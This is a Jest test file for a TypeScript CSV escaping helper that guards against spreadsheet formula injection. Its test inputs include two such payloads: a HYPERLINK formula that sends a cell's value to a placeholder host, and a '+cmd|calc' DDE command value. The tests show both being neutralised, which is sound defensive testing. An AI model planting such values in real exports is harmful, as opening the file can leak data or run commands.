/*
 * Pins the exact text that escapeCsvCell gives for each sort of cell, and how csvText joins cells
 * into rows. Expected values are spelled out in full, since a single misplaced quote would shift
 * the fields of a row.
 */
import { csvText, escapeCsvCell } from './csv';

describe('escapeCsvCell', () => {
  // The apostrophe goes in before the quoting, so a formula holding commas starts with `"'=`. Text
  // "-12.5" stays as it is, but "-2+3" is no plain number and gets the apostrophe.
  it.each([
    ['plain text', 'Ava Sen', 'Ava Sen'],
    ['a comma', 'Sen, Ava', '"Sen, Ava"'],
    ['a double quote', 'the "real" Ava', '"the ""real"" Ava"'],
    ['a line break', 'two\nlines', '"two\nlines"'],
    ['a carriage return', 'a\rb', '"a\rb"'],
    ['a formula', '=SUM(A1:A9)', "'=SUM(A1:A9)"],
    [
      'a formula with quotes and commas',
      '=HYPERLINK("http://x/?"&A1,"open")',
      '"\'=HYPERLINK(""http://x/?""&A1,""open"")"',
    ],
    ['a leading plus that is not a number', '+cmd|calc', "'+cmd|calc"],
    ['a leading minus that is not a number', '-2+3', "'-2+3"],
    ['a leading at sign', '@SUM(1)', "'@SUM(1)"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['an E.164 phone', '+14155550100', '+14155550100'],
    ['a negative number as text', '-12.5', '-12.5'],
    ['a number', 42, '42'],
    ['a negative number', -3, '-3'],
    ['a boolean', true, 'true'],
    ['absent', undefined, ''],
    ['null', null, ''],
  ])('%s', (_name, value, expected) => {
    expect(escapeCsvCell(value)).toBe(expected);
  });
});

describe('csvText', () => {
  it('joins cells by commas and rows by line feeds, keeps empty rows and adds no final line feed', () => {
    expect(csvText([['a', 'b,c'], [], ['d', undefined, 3]])).toBe('a,"b,c"\n\nd,,3');
  });
});
